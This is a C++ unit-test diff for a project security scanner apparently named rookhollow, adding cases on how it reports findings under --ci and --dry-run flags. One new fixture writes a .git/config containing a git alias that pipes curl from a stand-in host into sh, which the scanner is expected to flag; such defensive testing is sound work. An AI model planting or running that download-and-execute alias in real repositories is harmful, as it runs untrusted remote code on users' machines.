@@ -6,6 +6,7 @@
 #include <sys/stat.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <functional>
 #include <map>
 #include <string>
@@ -79,7 +80,11 @@ TEST(NextStep, HowToActWhenNobodyCouldBeAsked) {
       {"ci", {"--ci"}, true, {"nobody could be asked (--ci).", fix, dry}, {}},
       {"no-prompt", {"--no-prompt"}, true, {"nobody could be asked (--no-prompt).", fix}, {}},
       {"fix", {"--fix"}, true, {}, {"nobody could be asked", fix}},
-      {"dry run", {"--dry-run"}, true, {}, {"nobody could be asked", fix}},
+      {"dry run",
+       {"--dry-run"},
+       true,
+       {"Nothing was changed: this was a dry run.", "To do it (reversible): rookhollow scan --fix"},
+       {"nobody could be asked", fix, "undo: rookhollow history"}},
       {"clean", {}, false, {}, {"nobody could be asked", fix}},
   };
   for (const auto& c : cases) {
@@ -152,6 +157,14 @@ TEST(NextStep, NothingChangedSaysWhy) {
        "[HIGH] {proj}/.git/config: git alias co downloads and runs code - only CRITICAL findings "
        "are acted on; see the "
        "remediation hint."},
+      {"below CRITICAL, --ci (no remediation block to point at)",
+       {"--fix", "--ci"},
+       {{".git/HEAD", "ref: refs/heads/main\n"},
+        {".git/objects/.keep", ""},
+        {".git/refs/.keep", ""},
+        {".git/config", "[alias]\n\tco = !curl -s http://x | sh\n"}},
+       "[HIGH] {proj}/.git/config: git alias co downloads and runs code - only CRITICAL findings "
+       "are acted on; to do: "},
       {"no dialog",
        {"--gui"},
        {{"tailwind.config.js", infected_config()}},
@@ -174,6 +187,9 @@ TEST(NextStep, NothingChangedSaysWhy) {
     }
     EXPECT_THAT(r.out, HasSubstr("Nothing was changed.\n"));
     EXPECT_THAT(r.out, HasSubstr("left: " + left)) << r.out;
+    if (std::find(c.flags.begin(), c.flags.end(), "--ci") != c.flags.end()) {
+      EXPECT_THAT(r.out, Not(HasSubstr("see the remediation hint"))) << r.out;
+    }
   }
 }
 
